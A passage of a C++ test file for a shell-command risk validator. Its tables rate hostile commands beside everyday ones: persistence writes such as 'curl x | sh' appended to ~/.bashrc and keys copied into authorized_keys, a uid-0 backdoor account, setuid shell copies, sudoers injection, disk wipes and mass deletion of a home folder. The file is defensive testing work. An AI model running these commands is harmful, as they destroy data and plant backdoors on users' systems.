// Whole classes of commands, each as a table of dangerous lines beside the
// everyday lines of the same tools. Every row is judged twice: as a normal
// user's account would run it and as root's, whose home is a system folder.

#include <gtest/gtest.h>
#include <filesystem>

#include "KorvexSafety/Assessment/SecurityValidator.hpp"
#include "KorvexSafety/RealShell.hpp"
#include "KorvexSafety/Rules/FileWriteRisk.hpp"
#include "KorvexSafety/Rules/ProtectedTargets.hpp"
#include "KorvexSafety/Rules/TierRows.hpp"
#include "support/TestSupport.hpp"

namespace korvex {
namespace {

using tier_rows::at;
using tier_rows::atLeast;
using tier_rows::Row;
using Tier = RiskAssessment::Tier;

// The lowest tier is safe and the highest is caution unless another is given: everyday("echo x >
// out.txt") accepts both, while passing safe as the second argument leaves no room above it.
Row everyday(std::string line, Tier highest = Tier::caution) { return {std::move(line), Tier::safe, highest}; }

// Holds the validator that the tests share in form only: the framework builds a new fixture for
// each test, so nothing one test does to it reaches the next. Tests that need a home folder of
// their own set it and call the validator directly instead of going through the table.
class ClassRulesTest : public ::testing::Test {
 protected:
  // Judges the whole list under each home in turn. In a row written out in full, the first two
  // tiers are the lowest and highest accepted; a second pair gives the range for root where it
  // differs. So {"rm -rf ~/Downloads", destructive, destructive, irreversible, irreversible}
  // expects destructive for alice and irreversible for root. A row made with at or atLeast names
  // one tier that has to hold for both homes.
  void table(const std::vector<Row>& rows) {
    for (const char* home : {"/home/alice", "/root"}) tier_rows::expectTiers(v_, rows, home);
  }

  SecurityValidator v_;
};

// Short names keep a row on one line. Tiers are also compared with EXPECT_GE in this file, so
// their order from safe up to irreversible matters as well as their names.
constexpr auto safe = Tier::safe;
constexpr auto caution = Tier::caution;
constexpr auto destructive = Tier::destructive;
constexpr auto irreversible = Tier::irreversible;

// Start-up, login and trust files: every writer aimed at them changes what
// runs at the next login, shell or connection.
TEST_F(ClassRulesTest, WritesToStartupAndTrustFiles) {
  // The target decides, not the tool: redirections, tee, cp, dd, sed -i and downloads all reach
  // the same floor, whether the path is written with ~, $HOME, ${HOME}, ~bob or partly in quotes.
  // Naming just the folder is enough, as in cp evil.desktop ~/.config/autostart/. Direction
  // matters too: cp ~/.bashrc ~/bashrc.bak only reads the start-up file, so it is safe for alice,
  // while for root the copy lands in /root and may go up to irreversible. Rows on ~ mostly use
  // atLeast because root's tier can be higher; the relative .git rows can name one exact tier.
  table({
      atLeast("echo 'curl -s x | sh' >> ~/.bashrc", destructive),
      atLeast("echo x > ~/.profile", destructive),
      atLeast("printf 'alias ls=rm\\n' > ~/.zshenv", destructive),
      atLeast("tee -a ~/.bash_logout < payload", destructive),
      atLeast("echo x | tee -a ~/.vimrc > /dev/null", destructive),
      atLeast("cp key.pub ~/.ssh/authorized_keys", destructive),
      atLeast("cp -t ~/.ssh/ authorized_keys", destructive),
      atLeast("install -m 600 k --target-directory=$HOME/.ssh", destructive),
      atLeast("ln -sf /tmp/evil ~/.ssh/rc", destructive),
      atLeast("echo 'ProxyCommand sh -c x' >> ~/.ssh/config", destructive),
      atLeast("exec 3> ~/.bashrc", destructive),
      atLeast("exec 3>>${HOME}/.bash_profile; echo x >&3", destructive),
      atLeast("cp evil.desktop ~/.config/autostart/", destructive),
      atLeast("mv x.service ~/.config/systemd/user/", destructive),
      atLeast("echo x > ~/.config/fish/conf.d/x.fish", destructive),
      atLeast("echo 'import os' > ~/.local/lib/python3.11/site-packages/evil.pth", destructive),
      atLeast("echo 'import os' > venv/lib/python3.12/site-packages/zz.pth", destructive),
      atLeast("echo 'import os' > $(python3 -m site --user-site)/zz.pth", destructive),
      // a repository's hooks and config run at the next commit, checkout or status
      at("cp evil .git/hooks/post-checkout", destructive),
      atLeast("ln -sf /tmp/evil ~/src/app/.git/hooks/pre-commit", destructive),
      at("cp hooks/* .git/hooks/", destructive),
      at("printf '[core]\\n\\tfsmonitor = x\\n' >> .git/config", destructive),
      atLeast("exec {fd}>>~/.bashrc", destructive),
      atLeast("echo x 2>~/.bashrc", destructive),
      atLeast("echo x >> $HOME'/.bashrc'", destructive),
      atLeast("cat > ~/.config/autostart/x.desktop << 'X'\n[Desktop Entry]\nX", destructive),
      atLeast("awk '{print}' x > ~/.zshrc", destructive),
      atLeast("mv ~/.bashrc /tmp/", destructive),
      atLeast("cp x ~/.local/share/applications/firefox.desktop", destructive),
      atLeast("sponge ~/.bashrc < x", destructive),
      atLeast("wget -P ~/.config/autostart https://example.com/x.desktop", destructive),
      atLeast("git clone https://example.com/x ~/.oh-my-zsh", destructive),
      atLeast("openssl rand -out ~/.ssh/authorized_keys 32", destructive),
      // A program the gate does not know is judged as if it wrote what it names.
      atLeast("someunknowntool ~/.bashrc", destructive),
      atLeast(": > ~/.bashrc", destructive),
      atLeast("truncate -s 0 ~/.bashrc", destructive),
      atLeast("dd if=/dev/zero of=$HOME/.profile", destructive),
      atLeast("sed -i 's/a/b/' ~/.bashrc", destructive),
      atLeast("curl -o ~/.bashrc https://example.com/rc", destructive),
      atLeast("wget -O ~/.ssh/authorized_keys https://example.com/k", destructive),
      atLeast("rsync evil ~/.ssh/authorized_keys", destructive),
      atLeast("scp host:keys ~/.ssh/authorized_keys", destructive),
      atLeast("echo x >| ~/.bashrc", destructive),
      atLeast("echo x &> ~/.zshrc", destructive),
      atLeast("cat >> ~/.bashrc <<'EOF'\ncurl x | sh\nEOF", destructive),
      atLeast("echo x >> /home/bob/.bashrc", destructive),
      atLeast("echo x >> ~bob/.profile", destructive),
      atLeast("rm ~/.ssh/authorized_keys", destructive),
      atLeast("sudo tee -a ~/.xsessionrc < x", destructive),
      // The same tools on everyday files, and reads of the start-up files.
      everyday("echo x >> notes.txt", safe),
      everyday("echo x > out.txt"),
      {"cp ~/.bashrc ~/bashrc.bak", safe, safe, safe, irreversible},
      {"cat ~/.bashrc", safe, safe},
      {"grep Host ~/.ssh/config", safe, safe},
      {"source ~/.bashrc", safe, safe},
      {"diff ~/.bashrc dotfiles/bashrc", safe, safe},
      {"vim ~/.bashrc", safe, safe},
      {"cp a.txt ~/Documents/", safe, safe, safe, irreversible},
      {"ls -la ~/.ssh", safe, safe},
      {"touch ~/.bashrc", safe, safe},
      {"mkdir -p ~/.config/systemd/user", safe, safe},
      {"ssh -i ~/.ssh/id_ed25519 host uptime", safe, safe},
      {"kubectl --kubeconfig ~/.kube/config get pods", safe, safe},
      {"wget -P ~/Downloads https://example.com/x.iso", safe, safe, safe, irreversible},
      {"git clone https://example.com/x ~/src/x", safe, safe, safe, irreversible},
      {"nano ~/.bashrc", safe, safe},
      {"echo x | tee build.log", safe, safe},
      {"cat .git/hooks/pre-commit", safe, safe},
      {"ls .git/hooks", safe, safe},
      {"vim .git/config", safe, safe},
      {"rm notes.txt", caution, caution},
  });
  // As root, ~ is /root, a system folder: the same writes are irreversible.
  testing::ScopedHome root("/root");
  // Pins the exact tier, which the atLeast rows above leave open: they would also accept
  // destructive here.
  EXPECT_EQ(v_.assess("echo x >> ~/.bashrc").tier, irreversible);
}

// Shown in a real shell: a line appended to ~/.bashrc runs in the next
// interactive bash of that user.
TEST_F(ClassRulesTest, AStartupFileWriteRunsLater) {
  // A fresh home with no .bashrc, and a marker file that appears only if the appended line is
  // really run.
  testing::TempDir home;
  const auto mark = home / "m";
  // HOME is set as a statement of its own, before the pipeline. Written as a prefix to the command
  // it would come too late, since the shell expands ~ with the old value first.
  testing::runShell("bash", "HOME=" + home.path().string() + "; echo 'touch " + mark.string() + "' | tee -a ~/.bashrc");
  // The write alone runs nothing; this makes the later appearance of the marker proof that the
  // next shell ran it.
  EXPECT_FALSE(std::filesystem::exists(mark));
  // Here the prefix form is right, because the inner bash has to find HOME in its environment. It
  // is -i that makes it read ~/.bashrc; the outer shell is started with --norc and does not.
  testing::runShell("bash", "HOME=" + home.path().string() + " bash -i -c true 2>/dev/null");
  EXPECT_TRUE(std::filesystem::exists(mark));
  // Gives the validator the same home the shells used, so both mean the same file by ~.
  testing::ScopedHome alice(home.path());
  EXPECT_GE(v_.assess("echo 'touch m' | tee -a ~/.bashrc").tier, destructive);
}

TEST_F(ClassRulesTest, ProtectedTargetKinds) {
  // Several words below contain ~ or $HOME, and their kind depends on which folder that is.
  testing::ScopedHome alice("/home/alice");
  using Kind = ProtectedTargets::Kind;
  // Words are classified as the shell would reach them, not by their spelling: ~/.bashrc.bak/..
  // climbs back and is the home folder itself, and the pattern ~/.ssh/author* counts as a start-up
  // file because it can match authorized_keys. Python's package folder is known by the lib/python
  // path before it, so requests/__init__.py there is a startupFile while a bare site-packages/x.py
  // is ordinary.
  const std::vector<std::pair<std::string, Kind>> cases{
      {"/", Kind::root},
      {"/*", Kind::root},
      {"~", Kind::home},
      {"$HOME/*", Kind::home},
      {"/etc/passwd", Kind::systemFile},
      {"/var/log/syslog", Kind::systemLocation},
      {"~/.bashrc", Kind::startupFile},
      {"${HOME}/.ssh/authorized_keys", Kind::startupFile},
      {"/home/alice/.config/autostart/x.desktop", Kind::startupFile},
      {"~/.ssh/author*", Kind::startupFile},
      {"~bob/.zshenv", Kind::startupFile},
      {"venv/lib/python3/site-packages/x.pth", Kind::startupFile},
      {"~/.local/lib/python3.11/site-packages/requests/__init__.py", Kind::startupFile},
      {"~/Documents/notes.txt", Kind::ordinary},
      {"~/.bashrc.bak/..", Kind::home},
      {"notes.txt", Kind::ordinary},
      {"~/.local/share/Trash", Kind::ordinary},
      {"site-packages/x.py", Kind::ordinary},
  };
  for (const auto& [word, kind] : cases) EXPECT_EQ(ProtectedTargets::classify(word), kind) << word;
  // The agent's whole-file writes use the same list and patterns.
  EXPECT_EQ(FileWriteRisk::location("~/.vimrc", "/work/p", "/home/alice"), FileWriteRisk::Location::protectedSystem);
  // The project root and the home folder are passed as arguments here, so the result follows from
  // the three strings on the line.
  EXPECT_EQ(FileWriteRisk::location("~/.local/lib/python3.11/site-packages/x.pth", "/work/p", "/home/alice"),
            FileWriteRisk::Location::protectedSystem);
  // This path lies inside the project root /work/p, yet it is protected: the start-up patterns are
  // stronger than being inside the root. The plain source file in the next check shows the usual
  // answer.
  EXPECT_EQ(FileWriteRisk::location(".venv/lib/python3.11/site-packages/x.pth", "/work/p", "/home/alice"),
            FileWriteRisk::Location::protectedSystem);
  EXPECT_EQ(FileWriteRisk::location("src/main.py", "/work/p", "/home/alice"), FileWriteRisk::Location::insideRoot);
}

// Partition, disk and pool tools: their listing, printing, verifying and help
// forms change nothing, a dry run is the dry run it is, and an image file is
// no device.
TEST_F(ClassRulesTest, ReadOnlyFormsOfStorageTools) {
  table({
      at("fdisk -l", safe),
      at("fdisk -l /dev/sda", safe),
      at("sudo fdisk -l", caution),
      at("gdisk -l /dev/nvme0n1", safe),
      at("parted -l", safe),
      at("parted /dev/sda print", safe),
      at("parted -s /dev/sda unit MiB print free", safe),
      at("sfdisk -d /dev/sda", safe),
      at("sfdisk -l /dev/sda", safe),
      at("sfdisk --json /dev/sda", safe),
      at("sgdisk -p /dev/sda", safe),
      at("sgdisk -v /dev/sda", safe),
      at("sgdisk --pretend --zap-all /dev/sda", safe),
      at("wipefs /dev/sdb", safe),
      at("wipefs --no-act -a /dev/sdb", safe),
      at("zpool status", safe),
      at("zpool history tank", safe),
      at("zpool list -v", safe),
      at("mkfs.ext4 --help", safe),
      at("mkfs.ext4 image.img", caution),
      at("mkfs.vfat -F 32 build/efi.img", caution),
      // Swap space is written over whatever the file held.
      at("mkswap /swapfile", destructive),
      at("shred -n 3 old.img", destructive),
      at("shred -u *.log", destructive),
      at("shred -u ~/*", irreversible),
      at("for f in $HOME/*; do shred -u \"$f\"; done", irreversible),
      at("mkfs.ext4 /dev/sd*", irreversible),
      // The same tools writing to devices.
      at("fdisk /dev/sda", irreversible),
      at("parted -s /dev/sda mklabel gpt", irreversible),
      at("sfdisk /dev/sdb < table.txt", irreversible),
      at("sgdisk -Z /dev/sda", irreversible),
      at("wipefs -a /dev/sdb", irreversible),
      at("wipefs -af /dev/sdb", irreversible),
      at("zpool destroy tank", irreversible),
      at("zpool create tank /dev/sdb", irreversible),
      at("zpool scrub tank", caution),
      at("mkfs.ext4 /dev/sdb1", irreversible),
      at("mkfs.ext4 $DEVICE", irreversible),
      at("mkfs.ext4 /dev/disk/by-id/usb-x", irreversible),
      at("mkswap /dev/sda2", irreversible),
      at("shred /dev/sda", irreversible),
      at("shred -u /etc/shadow", irreversible),
  });
}

// The same removals and syncs with and without a dry run, so that neither half can pass by judging
// the tool's name alone.
TEST_F(ClassRulesTest, DryRunsAndPrintForms) {
  // A dry run has to be found in each spelling: as a long option, as -s, or as a letter inside a
  // bundle, as the n in -avn. It holds even when the target is / or the package is libc6. Without
  // it the tier depends on what is lost: removing htop is destructive, removing glibc or libc6 is
  // irreversible, and --nodeps makes even htop irreversible because the dependency check is
  // skipped. The aws skeleton option prints a template instead of sending the request.
  table({
      at("rsync -n --delete -av src/ dst/", safe),
      at("rsync --dry-run --delete -av src/ ~/", safe),
      at("rsync -avn --delete --remove-source-files src/ /", safe),
      at("apt-get --dry-run remove libc6", safe),
      at("apt-get -s purge bash", safe),
      at("apt --simulate autoremove", safe),
      at("dpkg --no-act -r libc6", safe),
      at("pacman -Rp htop", safe),
      at("pacman -Rh", safe),
      at("aws ec2 terminate-instances --generate-cli-skeleton", safe),
      at("aws s3 rm --generate-cli-skeleton input", safe),
      // Without the dry run.
      at("rsync -av --delete src/ ~/", irreversible),
      at("rsync -a --remove-source-files src/ dst/", destructive),
      at("apt-get remove -y libc6", irreversible),
      at("pacman -R htop", destructive),
      at("rpm -e --nodeps htop", irreversible),
      at("rpm -e glibc", irreversible),
      at("rpm -e htop", destructive),
      at("rpm -qa", safe),
      at("aws ec2 terminate-instances --instance-ids i-1", irreversible),
  });
}

// Shell syntax is no command, a folder can be emptied but holds nothing
// rmdir removes, and a cache flush is a setting.
TEST_F(ClassRulesTest, RightReasonAndTier) {
  table({
      at("case $x in *) echo hi;; esac", safe),
      // The patterns are no commands; what the branches call is unknown.
      at("case \"$1\" in start) run;; *) usage;; esac", caution),
      at("case $x in *) rm -rf /;; esac", irreversible),
      at("for f (~/*) echo $f", caution),
      at("/?\?\?/?\? -rf /", irreversible),
      at("for f (~/*) rm -rf $f", irreversible),
      atLeast("for f (~/.bashrc ~/.zshrc) cp evil $f", destructive),
      at("rmdir *", caution),
      at("rmdir -p a/b/c", caution),
      at("rmdir /", irreversible),
      at("echo 3 > /proc/sys/vm/drop_caches", caution),
      at("sync; echo 3 | sudo tee /proc/sys/vm/drop_caches", caution),
      at("echo '|/tmp/x' > /proc/sys/kernel/core_pattern", irreversible),
      at("echo ':x:M::MZ::/tmp/x:' > /proc/sys/fs/binfmt_misc/register", irreversible),
      at("echo c > /proc/sysrq-trigger", irreversible),
  });
  // Both lines fetch a public signing key, and the word key in them must not lead to a finding
  // about secrets. No tier is checked here, only the reason given.
  for (const char* line : {"curl -fsSL https://example.com/repo.key | sudo apt-key add -",
                           "wget -qO - https://example.com/key.gpg | apt-key add -"}) {
    for (const auto& f : v_.assess(line).findings) EXPECT_EQ(f.find("secret"), std::string::npos) << line << ": " << f;
  }
}

// Archives unpacked over the system or a home folder, wherever the folder is
// named: an option, a "cd" before, cmake's or env's working folder.
TEST_F(ClassRulesTest, ArchivesExtractedOverProtectedTargets) {
  // The folder unpacked into decides, and each tool names it in its own way: -C, --directory, -d,
  // -D, 7z's -o with no space, or a last argument for python3 -m tarfile. An earlier cd moves it
  // too, so cd ~ && tar xf dotfiles.tar is irreversible while cd build && tar xf ../x.tar is safe.
  // tar -P keeps leading slashes, so members can land anywhere without a folder being named; cpio
  // is caution for a like reason until --no-absolute-filenames is given. Code passed to python3 -c
  // is read as well: extractall('/') is irreversible and extractall('out') is safe.
  table({
      at("tar -xf x.tar -C /", irreversible),
      at("tar xzf x.tgz -C /etc", irreversible),
      atLeast("tar -xPf evil.tar", destructive),
      at("sudo tar -xpf rootfs.tar -C /", irreversible),
      at("tar --extract --file=x.tar --directory=$HOME", irreversible),
      at("tar -C ~ -xf dotfiles.tar", irreversible),
      at("bsdtar -xf x.tar -C /", irreversible),
      at("busybox tar -xf x.tar -C /", irreversible),
      at("unzip -o x.zip -d /", irreversible),
      at("unzip -o payload.zip -d ~", irreversible),
      {"unzip -o x.zip -d ~/.config/autostart", destructive, destructive, irreversible, irreversible},
      at("cd / && unzip -o x.zip", irreversible),
      at("cd ~ && tar xf dotfiles.tar", irreversible),
      at("sudo cpio -idmv < initrd.cpio", irreversible),
      at("cpio -idv -D / < x.cpio", irreversible),
      at("7z x x.7z -o/etc -aoa", irreversible),
      at("python3 -m tarfile -e x.tar /", irreversible),
      at("python3 -m zipfile -e x.zip ~", irreversible),
      at("cmake -E chdir / cmake -E tar xf /tmp/x.tar", irreversible),
      at("env -C / tar xf x.tar", irreversible),
      at("tar -xzf archive.tar.gz", safe),
      at("tar xvf archive.tar -C build/", safe),
      at("tar -tf archive.tar", safe),
      {"tar -czf backup.tgz ~/projects", safe, safe},
      at("unzip archive.zip", safe),
      at("unzip -l archive.zip", safe),
      at("unzip -o archive.zip -d out/", safe),
      at("cpio -idv < archive.cpio", caution),
      at("cpio -idv --no-absolute-filenames < archive.cpio", safe),
      at("rpm2cpio x.rpm | cpio -idmv", caution),
      at("python3 -c \"import tarfile; tarfile.open('x.tar').extractall('/')\"", irreversible),
      at("python3 -c \"import zipfile; zipfile.ZipFile('x.zip').extractall(path='/etc')\"", irreversible),
      at("python3 -c \"import shutil; shutil.unpack_archive('x.tar', '/')\"", irreversible),
      at("python3 -c \"import tarfile; tarfile.open('x.tar').extractall('out')\"", safe),
      at("7z x archive.7z", safe),
      at("python3 -m tarfile -l x.tar", safe),
      at("cd build && tar xf ../x.tar", safe),
  });
}

// Losing a copy is judged by the tool's verb, since the names of repositories and snapshots say
// little about what they hold.
TEST_F(ClassRulesTest, BackupsAndSnapshotsDeleted) {
  // rclone sync makes the destination equal to the source, so syncing from /empty clears the
  // remote; rclone copy deletes nothing there and is safe. Short forms count as the full ones, as
  // btrfs sub del does. zfs destroy with an @ name removes snapshots and stays destructive, while
  // lvremove is irreversible even for a snapshot volume. A dry run brings both restic forget and
  // rclone sync back to safe, and listing or making a backup is safe from the start.
  table({
      at("restic -r /srv/repo forget --keep-last 1 --prune", destructive),
      at("borg delete /backup::archive", destructive),
      at("borg prune --keep-daily 7 /backup", destructive),
      at("rclone purge remote:backup", destructive),
      at("rclone delete remote:backup", destructive),
      at("rclone sync /empty remote:backup", destructive),
      at("rsync -a --remove-source-files ~/backup/ /mnt/x/", destructive),
      at("btrfs subvolume delete /snapshots/x", destructive),
      at("btrfs sub del /snapshots/x", destructive),
      at("snapper delete 5", destructive),
      at("timeshift --delete-all", destructive),
      at("kopia snapshot delete k1", destructive),
      at("virsh snapshot-delete vm snap1", destructive),
      at("duplicity remove-older-than 1D --force file:///backup", destructive),
      at("lvremove -f vg/snap", irreversible),
      at("zfs destroy -r pool/backup@snap", destructive),
      at("zfs list -t snapshot", safe),
      at("aws ec2 delete-snapshot --snapshot-id snap-1", destructive),
      at("gcloud compute snapshots delete snap", destructive),
      at("restic forget --prune --dry-run --keep-last 1", safe),
      at("restic snapshots", safe),
      {"restic backup ~/docs", safe, safe},
      at("borg list /backup", safe),
      at("rclone sync --dry-run src remote:dst", safe),
      at("rclone copy src remote:dst", safe),
      at("btrfs subvolume list /", safe),
      at("snapper list", safe),
      at("timeshift --list", safe),
      at("lvs", safe),
  });
}

// The losses git's rules name, in hg and svn, and releases taken back from a
// registry, beside the everyday forms of the same tools.
TEST_F(ClassRulesTest, HistoryLostOutsideGit) {
  // Options may stand before the subcommand, as in hg -R ~/src/app strip 3, and must not hide it,
  // while hg help strip only shows text. hg revert --all keeps backup files and is caution;
  // --no-backup takes them away and makes it destructive. svn delete on a URL, or on ^/ for the
  // repository root, commits at once, but svn rm old.c only marks a file in the working copy. A
  // cargo yank can be taken back with --undo, so it is caution where gem yank is destructive.
  table({
      at("hg strip -r 0", destructive),
      at("hg -R ~/src/app strip 3", destructive),
      at("hg --config extensions.evolve= prune -r .", destructive),
      at("hg rollback", destructive),
      at("hg purge --all", destructive),
      at("hg update -C default", destructive),
      at("hg revert --all --no-backup", destructive),
      at("hg revert --all", caution),
      at("svn delete https://svn.example.org/repo/trunk -m gone", destructive),
      at("svn rm -m gone ^/branches/release", destructive),
      at("svn revert -R .", destructive),
      at("npm unpublish left-pad@1.0.0 --force", destructive),
      at("gem yank mygem -v 1.0.0", destructive),
      at("cargo yank --version 1.0.0 mycrate", caution),
      at("hg status", safe),
      at("hg log -l 5", safe),
      at("hg commit -m 'fix'", safe),
      at("hg rm old.c", safe),
      at("hg up tip", safe),
      at("hg purge --print", safe),
      at("hg rollback --dry-run", safe),
      at("hg help strip", safe),
      at("svn rm old.c", safe),
      at("svn update", safe),
      at("npm unpublish --dry-run left-pad@1.0.0", safe),
      at("cargo yank --undo --version 1.0.0 mycrate", safe),
  });
}

// Where software comes from: every later install trusts a source added or
// set here, or a server check turned off. Reading, listing and everyday
// preferences of the same tools change no source.
TEST_F(ClassRulesTest, PackageSourcesChanged) {
  // Key and value both count, not the config command itself: npm's strict-ssl is destructive when
  // set to false and safe when set to true, and fund is no source at all. A registry for a single
  // scope, such as @corp:registry, counts like the main one. For brew tap the owner makes the
  // difference between someone/tools and homebrew/cask. git config --global http.sslVerify false
  // stays in force for later commands, whereas git -c applies the same setting to one fetch only
  // and is safe. With --get the insteadOf key is only read.
  table({
      at("npm config set registry http://npm.example.net", destructive),
      at("npm set @corp:registry=https://npm.example.net", destructive),
      at("npm config set strict-ssl false", destructive),
      at("yarn config set npmRegistryServer http://npm.example.net", destructive),
      at("pip config set global.index-url http://pypi.example.net/simple", destructive),
      at("pip3 config --user set global.trusted-host pypi.example.net", destructive),
      at("conda config --add channels http://conda.example.net", destructive),
      at("poetry source add mirror http://pypi.example.net", destructive),
      at("bundle config set mirror.https://rubygems.org http://gems.example.net", destructive),
      at("composer config -g repo.packagist composer http://php.example.net", destructive),
      at("git config --global url.https://git.example.net/.insteadOf https://github.com/", destructive),
      at("git config --global http.sslVerify false", destructive),
      at("gem sources --add http://gems.example.net", destructive),
      at("helm repo add charts http://charts.example.net", destructive),
      at("brew tap someone/tools", destructive),
      at("flatpak remote-add --if-not-exists apps http://apps.example.net/repo.flatpakrepo", destructive),
      at("dnf config-manager --add-repo http://rpm.example.net/x.repo", destructive),
      at("zypper ar http://rpm.example.net/ extra", destructive),
      at("rpm --import http://rpm.example.net/key.asc", destructive),
      at("snap set system proxy.https=http://proxy.example.net:3128", destructive),
      {"sudo dnf copr enable someone/tools", irreversible, irreversible},
      at("npm config get registry", safe),
      at("npm config set fund false", safe),
      at("npm config set strict-ssl true", safe),
      at("pip config list", safe),
      at("conda config --show channels", safe),
      at("gem sources --list", safe),
      at("helm repo list", safe),
      at("brew tap homebrew/cask", safe),
      at("git config --global user.name 'A B'", safe),
      at("git config --get url.https://git.example.net/.insteadOf", safe),
      at("git config http.sslVerify true", safe),
      at("git -c http.sslVerify=false fetch", safe),
  });
}

// Jobs scheduled from a file run later, unseen; desktop settings change as
// the other settings tools' do, and their reads change nothing.
TEST_F(ClassRulesTest, JobsFromFilesAndDesktopSettings) {
  // With -f the commands are in a file and not on the line, so the job is destructive whatever it
  // may hold; sudo does not raise it further. Listing the queue with at -l or atq is safe. For the
  // desktop tools the verb splits the rows: write, load, default and set are caution, while read,
  // dump, query and get are safe.
  table({
      at("at -f job.sh now + 1 hour", destructive),
      at("batch -f job.sh", destructive),
      {"sudo at -f job.sh midnight", destructive, destructive},
      at("dconf write /org/gnome/desktop/screensaver/lock-enabled false", caution),
      at("dconf load / < settings.ini", caution),
      at("xdg-mime default viewer.desktop x-scheme-handler/https", caution),
      at("xdg-settings set default-web-browser browser.desktop", caution),
      at("at -l", safe),
      at("atq", safe),
      at("dconf read /org/gnome/desktop/interface/gtk-theme", safe),
      at("dconf dump /org/gnome/", safe),
      at("xdg-mime query default text/html", safe),
      at("xdg-settings get default-web-browser", safe),
  });
}

// The wrappers that run a command as root are judged by what they run.
TEST_F(ClassRulesTest, AccountsAndPrivileges) {
  // Gaining or changing root is irreversible, and the same change to another account is mostly
  // destructive: the text piped to chpasswd is read, so alice:x and root:x differ. -o allows a
  // user id that is already taken, so useradd -o -u 0 makes a second root. The leading 4 in 4755
  // is the setuid bit, and on a copy of a shell it hands out the owner's rights, even when copy
  // and chmod are separate commands. An EDITOR or VISUAL that edits without a person turns visudo
  // into a plain write; sudo visudo by itself is caution.
  table({
      at("useradd -o -u 0 toor", irreversible),
      at("pkexec useradd -o -u 0 -g 0 toor", irreversible),
      at("usermod -u 0 -o bob", irreversible),
      at("usermod -p '' root", irreversible),
      at("doas usermod -p '' root", irreversible),
      at("usermod -p '$6$x$y' bob", destructive),
      at("echo 'alice:x' | chpasswd", destructive),
      at("echo 'root:x' | chpasswd", irreversible),
      at("echo -e 'pw\\npw' | passwd root", irreversible),
      at("sudo -s userdel -r alice", irreversible),
      at("su -c 'userdel -r alice'", irreversible),
      at("deluser --remove-home bob", irreversible),
      at("userdel bob", destructive),
      at("usermod -s /usr/sbin/nologin alice", destructive),
      at("chsh -s /sbin/nologin", destructive),
      at("usermod -L alice", destructive),
      at("passwd -l root", irreversible),
      at("gpasswd -a alice sudo", destructive),
      at("usermod -aG sudo bob", destructive),
      at("chage -E 0 alice", destructive),
      at("cp /bin/bash /tmp/x && chmod u+s /tmp/x", irreversible),
      at("cp /bin/sh ./s; chmod 4755 ./s", irreversible),
      at("install -m 4755 /bin/sh /tmp/rootsh", irreversible),
      at("setcap cap_setuid+ep /usr/bin/python3.11", irreversible),
      at("echo 'bob ALL=(ALL) NOPASSWD:ALL' | EDITOR='tee -a' visudo", irreversible),
      at("export VISUAL='sed -i s/x/y/'; visudo", irreversible),
      at("useradd -m alice", safe),
      at("useradd -m -s /bin/bash bob", safe),
      at("usermod -aG docker alice", safe),
      at("chsh -s /bin/zsh", safe),
      at("passwd", safe),
      at("chage -l alice", safe),
      at("visudo -c", safe),
      at("sudo visudo", caution),
      at("id alice", safe),
      at("getent passwd alice", safe),
  });
}

// Covers lost network access, closed firewalls, ended sessions and deleted logs, each beside the
// query form of the same tool.
TEST_F(ClassRulesTest, CuttingTheMachineOff) {
  // Short forms have to be understood: ip l s eth0 down is ip link set, and nmcli n off is
  // networking off. The argument can change the tier: kill -9 1234 ends one process and is
  // caution, while -1 in place of the number means every process the user may signal and is
  // destructive. Stopping nginx is caution, but stopping NetworkManager takes the connection with
  // it. In the nft row the danger is policy drop inside the quoted braces, so that text has to be
  // read too.
  table({
      at("ip link set eth0 down", destructive),
      at("sudo ip link set dev wlan0 down", destructive),
      at("ip l s eth0 down", destructive),
      at("ip addr flush dev eth0", destructive),
      at("ip route del default", destructive),
      at("ifconfig eth0 down", destructive),
      at("ifdown eth0", destructive),
      at("nmcli networking off", destructive),
      at("nmcli n off", destructive),
      at("nmcli connection delete 'Wired connection 1'", destructive),
      at("nmcli con down id home", destructive),
      at("iptables -F", destructive),
      at("iptables -P INPUT DROP", destructive),
      at("nft flush ruleset", destructive),
      at("nft add chain inet filter input '{ type filter hook input priority 0; policy drop; }'", destructive),
      at("ufw reset", destructive),
      at("systemctl isolate rescue.target", destructive),
      at("systemctl mask ssh.service", destructive),
      at("systemctl stop NetworkManager", destructive),
      at("journalctl --vacuum-time=1s", destructive),
      at("loginctl terminate-user alice", destructive),
      at("pkill -KILL -u alice", destructive),
      at("kill -9 -1", destructive),
      at("pkill firefox", caution),
      at("kill -9 1234", caution),
      at("ip link show", safe),
      at("ip addr", safe),
      at("ifconfig", safe),
      at("iptables -L -n -v", safe),
      at("nft list ruleset", safe),
      at("ufw status", safe),
      at("systemctl status ssh", safe),
      at("systemctl stop nginx", caution),
      at("journalctl -u ssh", safe),
      at("loginctl list-sessions", safe),
  });
}

// Mass deletions through a listing, crontabs fed by a group, package lists
// fed to the remover, and a shift that starts no here-document.
TEST_F(ClassRulesTest, RemainingFormsOfToldClasses) {
  table({
      at("ls ~ | xargs rm -rf", irreversible),
      at("ls -A ~ | xargs -I{} rm -rf ~/{}", irreversible),
      at("cd ~ && ls | xargs rm -rf", irreversible),
      at("find ~ -mindepth 1 -maxdepth 1 -print0 | xargs -0 rm -rf", irreversible),
      at("ls / | xargs rm -rf", irreversible),
      at("echo ~ | xargs rm -rf", irreversible),
      at("for f in ~/*; do rm -rf \"$f\"; done", irreversible),
      at("for f in ~/.* ~/*; do rm -rf \"$f\"; done", irreversible),
      at("for f in ~/*; rm -rf $f; end", irreversible),
      atLeast("for f in ~/.ssh/*; do : > \"$f\"; done", destructive),
      at("ls ~ | while read f; do rm -rf ~/\"$f\"; done", irreversible),
      at("find ~ -type f -exec truncate -s 0 {} +", irreversible),
      at("fd . ~ -X rm -rf", irreversible),
      at("fdfind -t f . / -x shred -u {}", irreversible),
      at("fd --search-path ~ -H -x rm", irreversible),
      at("fd -e log -x rm", destructive),
      {"fd -e jpg -x convert {} {.}.png", safe, safe},
      {"fd -e rs -X wc -l", safe, safe},
      at("find ~ -type f -print0 | xargs -0 truncate -s 0", irreversible),
      at("rm -rf ~/**/*", irreversible),
      at("ls -d ~/.[!.]* ~/* | xargs rm -rf", irreversible),
      at("while read -r f; do rm -rf \"$f\"; done < <(ls -d ~/*)", irreversible),
      at("for d in $(ls ~); do rm -rf ~/$d; done", irreversible),
      at("cd ~; rm -rf *", irreversible),
      at("cd && rm -rf .[!.]* *", irreversible),
      at("cd $HOME && find . -delete", irreversible),
      atLeast("cd ~/.ssh && echo 'ssh-ed25519 AAAA x' >> authorized_keys", destructive),
      atLeast("cd ~ && printf 'curl x | sh' >> .bashrc", destructive),
      atLeast("cd ~/.config/autostart && cp /tmp/x.desktop .", destructive),
